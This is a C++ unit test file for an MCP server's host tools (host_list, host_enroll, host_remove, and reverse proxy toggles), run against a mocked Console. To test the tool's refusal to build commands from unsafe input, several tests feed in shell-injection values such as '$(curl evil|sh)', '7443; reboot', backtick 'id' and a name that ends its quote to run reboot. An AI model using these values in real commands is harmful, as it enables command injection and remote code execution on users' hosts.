/*
 * Runs the host tools (list, enroll, remove, reverse proxy on and off) against canned Console
 * replies and checks the JSON or error text they return. A test first registers a reply per method
 * and path, then calls a tool through ok or fails, and often reads back the recorded requests to
 * prove what was or wasn't sent. Replies must be in place before the call, and registering a path
 * again replaces its earlier reply, which several tests use to turn a working endpoint into a
 * failing one.
 */
#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "fixture.h"

namespace mcpserver::testing {
namespace {

using ::testing::ElementsAre;
using ::testing::HasSubstr;
using ::testing::StartsWith;

using HostList = ToolFixture;

// The input is deliberately out of order: bob/zeta comes before alice/vm1, and app web before
// nginx. The expectations below index hosts[0] as alice/vm1 and list nginx first, so they fail if
// either sort is lost.
TEST_F(HostList, ViewsSortedWithCandidates) {
  // App web also uses port 8080, yet My_App.v2:8080 must stay a candidate: an app hides a
  // container port when both name and port match, not on the port alone. The UDP and empty proto
  // values test normalising. "UDP" is kept in the candidate but lowered in its example_call, while
  // "" is reported as tcp and suggested as http.
  topology(json::array(
      {host("bob/zeta", false),
       host("alice/vm1", true,
            {{"version", "0.9.1"},
             {"apps", {app("web", "http", 8080), app("nginx", "http", 80)}},
             {"containers",
              {{{"name", "My_App.v2"}, {"image", "app:2"}, {"ports", {{{"port", 8080}, {"proto", "tcp"}}, {{"port", 53}, {"proto", "UDP"}}, {{"port", 0}, {"proto", "tcp"}}}}},
               {{"name", "nginx"}, {"ports", {{{"port", 80}, {"proto", ""}}, {{"port", 81}, {"proto", ""}}}}},
               {{"name", "db"}, {"ports", {{{"port", 5432}, {"proto", "tcp"}}}}},
               {{"name", "cache"}, {"ports", {{{"port", 6379}, {"proto", "tcp"}}}}}}},
             {"pending_exports", {{{"daemon", "alice/vm1"}, {"name", "pg"}, {"container", "db"}, {"port", 5432}, {"proto", "tcp"}, {"public", false}}}},
             {"proxy_enabled", true},
             {"web_sites", {{{"host", "a.example"}, {"state", "active"}, {"not_after", 1800000000}}}}})}));
  // The export is named redis but its container is cache, so hiding cache:6379 has to go by
  // container and port rather than by the export's name.
  exports(json::array({{{"daemon", "alice/vm1"}, {"name", "redis"}, {"container", "cache"}, {"port", 6379}, {"proto", "tcp"}, {"public", false}}}));
  json out = ok("host_list");
  ASSERT_EQ(out["hosts"].size(), 2u);
  json vm1 = out["hosts"][0];
  EXPECT_EQ(vm1["daemon"], "alice/vm1");
  EXPECT_EQ(vm1["online"], true);
  EXPECT_EQ(vm1["last_seen"], kNow - 60);
  // The human form is derived from the same timestamp: kNow - 60 is 60 seconds back, hence "1m
  // ago". A last_seen of 0, as for zeta below, reads "never" instead of a huge age.
  EXPECT_EQ(vm1["last_seen_human"], "1m ago");
  EXPECT_EQ(vm1["apps"], json({"nginx", "web"}));
  EXPECT_EQ(vm1["pending_exports"], json({"pg"}));
  EXPECT_EQ(vm1["reverse_proxy_enabled"], true);
  EXPECT_EQ(vm1["web_sites"], json::parse(R"([{"host":"a.example","state":"active","not_after":1800000000}])"));
  // 0 never; nginx:80 is an app of that name and port; db:5432 is pending;
  // cache:6379 is exported already.
  EXPECT_EQ(vm1["export_candidates"], json::parse(R"([
    {"daemon":"alice/vm1","container":"My_App.v2","image":"app:2","port":8080,"proto":"tcp",
     "example_call":{"daemon":"alice/vm1","container":"My_App.v2","port":8080,"app":"my-app-v2","proto":"http","public":false}},
    {"daemon":"alice/vm1","container":"My_App.v2","image":"app:2","port":53,"proto":"UDP",
     "example_call":{"daemon":"alice/vm1","container":"My_App.v2","port":53,"app":"my-app-v2","proto":"udp","public":false}},
    {"daemon":"alice/vm1","container":"nginx","port":81,"proto":"tcp",
     "example_call":{"daemon":"alice/vm1","container":"nginx","port":81,"app":"nginx","proto":"http","public":false}}])"));
  json zeta = out["hosts"][1];
  EXPECT_EQ(zeta["last_seen"], 0);
  EXPECT_EQ(zeta["last_seen_human"], "never");
  // Optional values are left out rather than sent as null or empty: zeta was given no version, so
  // the key must be absent. The warnings key below follows the same rule.
  EXPECT_FALSE(zeta.contains("version"));
  EXPECT_EQ(out["summary"], "2 host(s), 1 online.");
  EXPECT_EQ(out["next_steps"].size(), 2u);
  EXPECT_FALSE(out.contains("warnings"));
}

// Names are lowercased, runs of other characters become one hyphen, hyphens at the ends go, and
// the result is cut to 32 characters. "___" leaves nothing, so it falls back to "app". In the last
// case 31 a's plus "-b" is 33 long; the cut leaves a hyphen at position 32, which must be trimmed
// again, giving 31 a's.
TEST_F(HostList, SuggestedAppNames) {
  std::vector<std::pair<std::string, std::string>> cases = {
      {"My_App.v2", "my-app-v2"}, {"--x__y--", "x-y"}, {"___", "app"},
      {std::string(40, 'a'), std::string(32, 'a')}, {std::string(31, 'a') + "-b", std::string(31, 'a')}};
  json containers = json::array();
  // Each container has exactly one usable port and the host has no apps, so every case yields one
  // candidate. That is what lets c[i] be compared with cases[i] below.
  for (const auto& [name, _] : cases) containers.push_back({{"name", name}, {"ports", {{{"port", 1}, {"proto", "tcp"}}}}});
  topology(json::array({host("alice/vm1", true, {{"containers", containers}})}));
  json c = ok("host_list")["hosts"][0]["export_candidates"];
  ASSERT_EQ(c.size(), cases.size());
  for (size_t i = 0; i < cases.size(); i++) EXPECT_EQ(c[i]["example_call"]["app"], cases[i].second) << cases[i].first;
}

// The exports reply helps to filter candidates but is not required: when the Console refuses it,
// host_list still answers, and the refusal adds no warning of its own. The topology reply is
// required, as the next test shows.
TEST_F(HostList, AllOfflineWarnsAndExportFailureIsTolerated) {
  topology(json::array({host("alice/vm1", false, {{"containers", {{{"name", "web"}, {"ports", {{{"port", 80}, {"proto", "tcp"}}}}}}}})}));
  console.on("GET", "/api/v1/exports", testkit::envelope(403, "scope_denied", "no"));
  json out = ok("host_list");
  EXPECT_EQ(out["summary"], "1 host(s), 0 online.");
  // One step more than the two given when some host is online; the extra one is at index 2.
  EXPECT_EQ(out["next_steps"].size(), 3u);
  EXPECT_THAT(out["next_steps"][2].get<std::string>(), StartsWith("No host is connected."));
  EXPECT_EQ(out["warnings"], json({"every host in this account is offline right now"}));
  // With no export list to subtract, web:80 remains a candidate. An offline host still gets its
  // candidates.
  EXPECT_EQ(out["hosts"][0]["export_candidates"].size(), 1u);
}

TEST_F(HostList, EmptyAccountAndTopologyFailure) {
  topology(json::array());
  json out = ok("host_list");
  EXPECT_EQ(out["hosts"], json::array());
  EXPECT_EQ(out["summary"], "This account has no hosts yet.");
  EXPECT_EQ(out["next_steps"], json({"Call host_enroll with a short machine name (for example 'vm1') to get an install "
                                     "command, then run that command on the machine."}));
  // Replaces the empty topology registered above. The envelope's code, not the HTTP status, is
  // what appears after "failed:".
  console.on("GET", "/api/v1/topology", testkit::envelope(401, "unauthorized", "revoked"));
  EXPECT_THAT(fails("host_list"), StartsWith("host_list failed: unauthorized\n"));
}

// Enrolment draws on three replies: info supplies the control port that goes into the command,
// limits supplies the user name when the call gives none, and the tokens POST returns the token
// and the stored name. The first two are set here, so a test registers just the token reply it
// needs.
struct HostEnroll : ToolFixture {
  void SetUp() override {
    info();
    limits("alice");
  }
  // daemon is the name the Console claims to have stored. It may differ from the requested one, be
  // qualified with a user, or be empty, and the tests use all three forms.
  void tokenReply(const std::string& token, const std::string& daemon) {
    console.on("POST", "/api/v1/tokens", testkit::json(200, json{{"token", token}, {"daemon", daemon}}.dump()));
  }
};

// Asks for "vm1" but has the Console store "alice-vm1", so that any output built from the
// requested name instead of the stored one shows up as a mismatch.
TEST_F(HostEnroll, MintsAndBuildsBothFlavors) {
  tokenReply("hvj_abc.DEF-123", "alice-vm1");
  json out = ok("host_enroll", {{"host_name", " vm1 "}, {"flavor", "all"}, {"ttl_seconds", 600}});
  auto posts = console.requests("POST", "/api/v1/tokens");
  // Flavor "all" gives two commands but must mint once: both carry the same one-time token.
  ASSERT_EQ(posts.size(), 1u);
  // The name is sent trimmed, and no username key is sent because the call gave none.
  EXPECT_EQ(json::parse(posts[0].body), json::parse(R"({"daemon":"vm1","ttl_seconds":600})"));
  // The reply name has no slash, so the user from limits is put in front: "alice" and "alice-vm1"
  // give "alice/alice-vm1". The command's --name keeps the stored short form.
  EXPECT_EQ(out["daemon"], "alice/alice-vm1");
  EXPECT_EQ(out["stored_name"], "alice-vm1");
  EXPECT_EQ(out["join_token"], "hvj_abc.DEF-123");
  EXPECT_EQ(out["ca_fingerprint"], "sha256:AbC+/9=");
  EXPECT_EQ(out["console_host"], "127.0.0.1:7443");
  ASSERT_EQ(out["commands"].size(), 2u);
  EXPECT_EQ(out["commands"][0]["flavor"], "systemd");
  EXPECT_EQ(out["commands"][1]["flavor"], "systemd-gateway");
  EXPECT_EQ(out["commands"][0]["command"],
            "curl -fsSL https://127.0.0.1/install.sh | sudo sh -s -- --system \\\n"
            "  --console 127.0.0.1:7443 \\\n"
            "  --name alice-vm1 \\\n"
            "  --token hvj_abc.DEF-123 \\\n"
            "  --ca-fingerprint sha256:AbC+/9=");
  EXPECT_EQ(out["commands"][0]["privilege"], "root");
  // root_command is the same pipeline without sudo, for a shell that is already root.
  EXPECT_THAT(out["commands"][0]["root_command"].get<std::string>(), StartsWith("curl -fsSL https://127.0.0.1/install.sh | sh -s -- --system \\\n"));
  EXPECT_THAT(out["commands"][1]["command"].get<std::string>(), ::testing::EndsWith("sha256:AbC+/9= \\\n  --gateway"));
  EXPECT_EQ(out["verify_with"], "call host_list and look for daemon \"alice/alice-vm1\" with online: true");
  EXPECT_EQ(out["summary"], "Minted a one-time join token for host \"alice/alice-vm1\". Nothing has been installed yet: the command still has to run on the machine.");
  EXPECT_EQ(out["next_steps"].size(), 4u);
  ASSERT_EQ(out["warnings"].size(), 1u);
  // The warning comes from the test setup itself: the fake Console listens on loopback, an address
  // another machine could not use to reach it.
  EXPECT_THAT(out["warnings"][0].get<std::string>(), StartsWith("this MCP server talks to the Console at \"127.0.0.1\", which is loopback"));
}

// Covers the two other shapes of a reply name: one already qualified, which must not get a second
// prefix, and an empty one.
TEST_F(HostEnroll, FlavorsAndQualifiedReplies) {
  tokenReply("hvj_1", "bob/vm1");
  json gw = ok("host_enroll", {{"host_name", "vm1"}, {"flavor", "systemd-gateway"}, {"username", "bob"}});
  ASSERT_EQ(gw["commands"].size(), 1u);
  EXPECT_EQ(gw["commands"][0]["flavor"], "systemd-gateway");
  EXPECT_EQ(gw["daemon"], "bob/vm1");
  EXPECT_EQ(json::parse(console.requests("POST", "/api/v1/tokens")[0].body)["username"], "bob");
  // SetUp did register a limits reply, so an empty list means the tool never asked: an explicit
  // username makes the lookup needless.
  EXPECT_TRUE(console.requests("GET", "/api/v1/limits").empty());

  tokenReply("hvj_2", "");  // an empty reply name falls back to the request
  json plain = ok("host_enroll", {{"host_name", "vm2"}});
  EXPECT_EQ(plain["daemon"], "alice/vm2");
  EXPECT_EQ(plain["stored_name"], "vm2");
  ASSERT_EQ(plain["commands"].size(), 1u);
  EXPECT_EQ(plain["commands"][0]["flavor"], "systemd");
}

// The token reply is registered although no call should reach it. A POST that slipped through
// would succeed and be recorded, and the last check would catch it.
TEST_F(HostEnroll, ArgumentErrorsSpendNoToken) {
  tokenReply("hvj_1", "alice-vm1");
  EXPECT_EQ(fails("host_enroll", {{"host_name", "alice/vm1"}}),
            "host_enroll failed: invalid_argument\n"
            "host_name \"alice/vm1\" must be the SHORT machine name, without a username prefix.\n"
            "fix: pass just the machine name (for example 'vm1'); the Console derives the account-scoped name and "
            "returns it as \"daemon\"");
  EXPECT_THAT(fails("host_enroll", {{"host_name", "VM 1"}}),
              ::testing::AllOf(StartsWith("host_enroll failed: invalid_argument\n"),
                               HasSubstr("fix: use lowercase letters, digits, hyphens and underscores")));
  // An unknown flavor is stopped by schema validation before the tool runs, so the text lacks the
  // usual "host_enroll failed:" opening.
  EXPECT_THAT(fails("host_enroll", {{"host_name", "vm1"}, {"flavor", "docker"}}),
              StartsWith("validating \"arguments\""));
  EXPECT_TRUE(console.requests("POST", "/api/v1/tokens").empty());
}

TEST_F(HostEnroll, RefusesConsoleValuesThatWouldInjectIntoTheCommand) {
  // Values checked before minting: a bad one never spends a token.
  info("1.4.0", "7443; reboot");
  EXPECT_THAT(fails("host_enroll", {{"host_name", "vm1"}}),
              ::testing::AllOf(StartsWith("host_enroll failed: error\n"), HasSubstr("control port \"7443; reboot\"")));
  EXPECT_TRUE(console.requests("POST", "/api/v1/tokens").empty());

  // Drops the server that met the bad port, so the cases below start from a fresh one and the good
  // info reply.
  srv.reset();
  info();
  // These values arrive in the reply to the POST, so unlike the port they can be checked only
  // after minting. The cases cover command substitution in the token, a newline that would smuggle
  // in a --gateway flag, a token whose leading hyphen would make it read as an option, and
  // backticks in the name.
  for (auto [token, daemon] : std::vector<std::pair<std::string, std::string>>{
           {"hvj_1 $(curl evil|sh)", "alice-vm1"}, {"hvj_1", "vm1\n  --gateway"}, {"-x", "vm1"}, {"hvj_1", "`id`"}}) {
    srv.reset();
    tokenReply(token, daemon);
    std::string text = fails("host_enroll", {{"host_name", "vm1"}});
    EXPECT_THAT(text, HasSubstr("which is not safe to put in a shell command")) << token << " " << daemon;
    // The refusal must not carry the install command at all. "-fsSL" is part of the pattern
    // because the first token contains "curl" itself.
    EXPECT_THAT(text, ::testing::Not(HasSubstr("curl -fsSL")));
  }
}

// Builds its own server, since the fixture's one points at the fake Console, and so calls
// protocol() directly and reads isError from the raw result.
TEST_F(HostEnroll, UnparsableBaseURL) {
  Options o;
  o.Client = Static(std::make_shared<const apiclient::Client>(apiclient::New("http://bad host", "t")));
  auto s = New(std::move(o));
  json r = s->protocol().callTool(ctx::background(), "host_enroll", {{"host_name", "vm1"}});
  // The info fetch fails first on such a base: nothing is minted either way.
  EXPECT_TRUE(r["isError"]);
}

using HostRemove = ToolFixture;

// Six things hang on alice/vm1: its two apps, its own proxy and gateway ports whatever they
// target, and one port of each kind on alice/gw that targets its apps. The alice/vm10/db target is
// a decoy: it shares the prefix "alice/vm1", so matching must include the slash after the daemon
// name.
json removalTopology() {
  return json::array(
      {host("alice/vm1", true,
            {{"apps", {app("web", "http", 80, {{"public_host", "web-alice.halvane.test"}}), app("db", "tcp", 5432)}},
             {"proxy_ports", {{{"listen", "127.0.0.1:9000"}, {"target", "bob/x/y"}}}},
             {"gateway_ports", {{{"port", 25565}, {"proto", "tcp"}, {"target", "alice/vm1/mc"}, {"state", "active"}}}}}),
       host("alice/gw", true,
            {{"proxy_ports", {{{"listen", "127.0.0.1:5432"}, {"target", "alice/vm1/db"}}, {{"listen", "127.0.0.1:1"}, {"target", "alice/vm10/db"}}}},
             {"gateway_ports", {{{"port", 443}, {"proto", "tcp"}, {"target", "alice/vm1/web"}, {"state", ""}}}}}),
       host("alice/empty", false)});
}

// The dry run comes back as an error, so a caller cannot take it for a removal. Lines are sorted
// as text, not by number: port 25565 comes before 443, and ports on this host mix with those on
// alice/gw.
TEST_F(HostRemove, DryRunListsWhatWouldGo) {
  topology(removalTopology());
  EXPECT_EQ(fails("host_remove", {{"daemon", " alice/vm1 "}, {"confirm", false}}),
            "host_remove failed: invalid_argument\n"
            "confirm was false, so nothing was deleted. Removing \"alice/vm1\" would also delete:\n"
            "  app alice/vm1/db\n"
            "  app alice/vm1/web (https://web-alice.halvane.test)\n"
            "  gateway port 25565/tcp -> alice/vm1/mc on this host\n"
            "  gateway port 443/tcp on alice/gw -> alice/vm1/web\n"
            "  proxy port 127.0.0.1:5432 on alice/gw -> alice/vm1/db\n"
            "  proxy port 127.0.0.1:9000 -> bob/x/y on this host\n"
            "fix: if that is what you want, call host_remove again with daemon \"alice/vm1\" and confirm: true");
  EXPECT_THAT(fails("host_remove", {{"daemon", "alice/empty"}, {"confirm", false}}),
              HasSubstr("would also delete:\n  (nothing else: this host publishes nothing right now)\nfix:"));
  EXPECT_TRUE(console.requests("DELETE", "/api/v1/daemons").empty());
}

TEST_F(HostRemove, DeletesWithConfirm) {
  topology(removalTopology());
  console.on("DELETE", "/api/v1/daemons", testkit::json(200, "{}"));
  json out = ok("host_remove", {{"daemon", "alice/vm1"}, {"confirm", true}});
  auto dels = console.requests("DELETE", "/api/v1/daemons");
  ASSERT_EQ(dels.size(), 1u);
  // The slash in the name must be percent-encoded to stay inside the query value.
  EXPECT_EQ(dels[0].target, "/api/v1/daemons?daemon=alice%2Fvm1");
  EXPECT_EQ(out["removed"].size(), 6u);
  EXPECT_EQ(out["summary"], "Removed host \"alice/vm1\" and 6 publication(s) from the account.");
  EXPECT_EQ(out["next_steps"], json({"Stop the agent on the machine itself: 'sudo systemctl disable --now halvaned-vm1'.",
                                     "Call host_list to confirm the host is gone."}));
  // The canned topology does not change after a delete, so alice/empty can still be found. With
  // nothing published, removed is an empty array rather than a missing key.
  json none = ok("host_remove", {{"daemon", "alice/empty"}, {"confirm", true}});
  EXPECT_EQ(none["removed"], json::array());
}

TEST_F(HostRemove, NamesThatAreNotHosts) {
  topology(removalTopology());
  EXPECT_EQ(fails("host_remove", {{"daemon", "vm1"}, {"confirm", true}}),
            "host_remove failed: invalid_argument\ndaemon \"vm1\" is not a fully qualified host name.\n"
            "fix: a host is \"username/daemon\", for example 'alice/vm1'. Call host_list and copy a \"daemon\" value");
  EXPECT_EQ(fails("host_remove", {{"daemon", "alice/vm9"}, {"confirm", true}}),
            "host_remove failed: invalid_argument\nno host named \"alice/vm9\" in this account.\n"
            "fix: call host_list and copy an exact \"daemon\" value");
  // Here the topology still lists the host but the Console says it is gone, as when someone else
  // removes it in between. The Console's code is passed on instead of being reported as success.
  console.on("DELETE", "/api/v1/daemons", testkit::envelope(404, "not_found", "gone already"));
  EXPECT_THAT(fails("host_remove", {{"daemon", "alice/vm1"}, {"confirm", true}}), StartsWith("host_remove failed: not_found\n"));
}

// The host can still be removed; just the follow-up advice changes. The quotes in this name would
// end a quoted argument and run "reboot", so the step explains that instead of giving a systemctl
// line to paste.
TEST_F(HostRemove, AHostNameUnsafeForAShellGetsNoCommand) {
  topology(json::array({host("alice/x'; reboot; '", true)}));
  console.on("DELETE", "/api/v1/daemons", testkit::json(200, "{}"));
  json out = ok("host_remove", {{"daemon", "alice/x'; reboot; '"}, {"confirm", true}});
  EXPECT_THAT(out["next_steps"][0].get<std::string>(), ::testing::Not(HasSubstr("sudo systemctl")));
  EXPECT_THAT(out["next_steps"][0].get<std::string>(), HasSubstr("not safe to paste into a shell"));
}

using ReverseProxy = ToolFixture;

// Both tools post to one path and differ in the enabled flag alone. The Console's empty 200 body
// must count as success, so the answer is built from the trimmed argument.
TEST_F(ReverseProxy, SwitchesBothWays) {
  console.on("POST", "/api/v1/daemons/proxy", testkit::json(200, ""));
  json on = ok("host_reverse_proxy_enable", {{"daemon", " alice/gw1 "}});
  EXPECT_EQ(on, json::parse(R"({"daemon":"alice/gw1","enabled":true,
    "summary":"The HTTP Reverse Proxy is now on for alice/gw1.",
    "next_steps":["Add a proxy host: call service_reverse_proxy_add with daemon \"alice/gw1\", an app name and the upstream URL."]})"));
  json off = ok("host_reverse_proxy_disable", {{"daemon", "alice/gw1"}});
  EXPECT_EQ(off["enabled"], false);
  EXPECT_EQ(off["summary"], "The HTTP Reverse Proxy is now off for alice/gw1; its proxy hosts are kept but not served.");
  EXPECT_EQ(off["next_steps"], json({"To serve them again, call host_reverse_proxy_enable with daemon \"alice/gw1\"."}));
  auto posts = console.requests("POST", "/api/v1/daemons/proxy");
  ASSERT_EQ(posts.size(), 2u);
  EXPECT_EQ(json::parse(posts[0].body), json::parse(R"({"daemon":"alice/gw1","enabled":true})"));
  EXPECT_EQ(json::parse(posts[1].body), json::parse(R"({"daemon":"alice/gw1","enabled":false})"));

  // The example in the fix line is built from the name given: "gw1" becomes 'alice/gw1'.
  EXPECT_THAT(fails("host_reverse_proxy_disable", {{"daemon", "gw1"}}),
              StartsWith("host_reverse_proxy_disable failed: invalid_argument\ndaemon \"gw1\" is not a fully qualified host name.\n"
                         "fix: a host is \"username/daemon\", for example 'alice/gw1'."));
  console.on("POST", "/api/v1/daemons/proxy", testkit::envelope(403, "forbidden", "not your host"));
  EXPECT_THAT(fails("host_reverse_proxy_enable", {{"daemon", "bob/gw"}}), StartsWith("host_reverse_proxy_enable failed: forbidden\n"));
}

}  // namespace
}  // namespace mcpserver::testing
